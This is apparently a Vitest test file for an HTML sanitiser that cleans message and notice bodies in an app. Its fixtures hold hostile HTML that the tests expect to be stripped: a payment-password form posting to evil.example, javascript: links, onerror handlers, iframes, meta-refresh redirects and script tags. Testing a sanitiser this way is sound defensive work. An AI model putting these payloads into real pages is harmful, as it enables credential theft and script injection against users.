// @vitest-environment jsdom
// happy-dom loses elements under DOMPurify; jsdom parses and walks as a browser does.
import { describe, expect, it } from 'vitest'
import { sanitize } from './sanitize'

describe('the sanitiser', () => {
  it.each([
    {
      hostile: 'a <style>',
      // Leading, the parser would move it to the head: behind text it stays in the body.
      html: '<p>通知</p><style>body{background:red}.van-nav-bar{display:none}</style>',
      safe: '<p>通知</p>',
    },
    {
      hostile: 'a fixed full-screen block',
      html: '<div style="position:fixed;top:0;left:0;width:390px;height:844px;z-index:9999;background:#fff">系统维护</div>',
      safe: '<div>系统维护</div>',
    },
    {
      hostile: 'a class that places or hides',
      html: '<p class="van-overlay">遮罩</p><span class="van-nav-bar">标题</span>',
      safe: '<p>遮罩</p><span>标题</span>',
    },
    {
      hostile: 'a form posting outside',
      html: '<form action="https://evil.example/steal"><p>请输入支付密码</p><input name="pass" type="password"><button formaction="https://evil.example/steal">确认</button></form>',
      safe: '<p>请输入支付密码</p>确认',
    },
    {
      hostile: 'a select and a text area',
      html: '<select name="bank"><option>工商银行</option></select><textarea name="card">卡号</textarea>',
      safe: '工商银行卡号',
    },
    {
      hostile: 'a javascript: link',
      html: '<a href="javascript:alert(1)">详情</a><a href=" JaVaScRiPt:alert(1)">详情</a>',
      safe: '<a>详情</a><a>详情</a>',
    },
    {
      hostile: 'an event attribute',
      html: '<img src="https://cdn.example.com/a.png" onerror="alert(1)" alt="图"><b onclick="alert(1)">粗</b>',
      safe: '<img src="https://cdn.example.com/a.png" alt="图"><b>粗</b>',
    },
    {
      hostile: 'an iframe',
      html: '<iframe src="https://evil.example/pay"></iframe><p>正文</p>',
      safe: '<p>正文</p>',
    },
    {
      hostile: 'a <base>, <meta> and <link>',
      html: '<base href="https://evil.example/"><meta http-equiv="refresh" content="0;url=https://evil.example"><link rel="stylesheet" href="https://evil.example/x.css"><p>正文</p>',
      safe: '<p>正文</p>',
    },
    {
      hostile: 'a picture over http or data',
      html: '<img src="http://cdn.example.com/a.png"><img src="data:image/png;base64,AAAA"><img srcset="https://cdn.example.com/a.png 2x">',
      safe: '<img><img><img>',
    },
    {
      hostile: 'a link to another scheme, or a target that leaves the app',
      html: '<a href="data:text/html,x">一</a><a href="tel:110">二</a><a href="https://example.com/" target="_top">三</a>',
      safe: '<a>一</a><a>二</a><a href="https://example.com/">三</a>',
    },
    {
      hostile: 'SVG and MathML',
      html: '<svg><a xlink:href="javascript:alert(1)"><text>点</text></a></svg><math><mi>x</mi></math>',
      safe: '',
    },
    {
      hostile: 'an embed, object, video and script',
      html: '<embed src="https://evil.example/a"><object data="https://evil.example/a"></object><video src="https://evil.example/a.mp4"></video><script>alert(1)</script>',
      safe: '',
    },
  ])('keeps nothing of $hostile', ({ html, safe }) => expect(sanitize(html)).toBe(safe))

  it('keeps what message and notice bodies need', () => {
    const body = [
      '<h3>春节安排</h3><p>开放时间<b>8:00</b>-<strong>17:00</strong>，<i>注意</i><em>安全</em><u>篷布</u><br>第二行</p>',
      '<ul><li>一</li></ul><ol><li>二</li></ol><blockquote>引用</blockquote>',
      '<table><thead><tr><th colspan="2">表头</th></tr></thead><tbody><tr><td rowspan="1">甲</td><td>乙</td></tr></tbody></table>',
      '<img src="https://cdn.example.com/a.png" alt="示意" title="图"><a href="https://example.com/notice?id=1" title="原文">原文</a>',
    ].join('')
    expect(sanitize(body)).toBe(body)
  })

  it.each([undefined, null, 12, { html: '<b>x</b>' }])('gives the empty text for %j', (html) => expect(sanitize(html)).toBe(''))
})
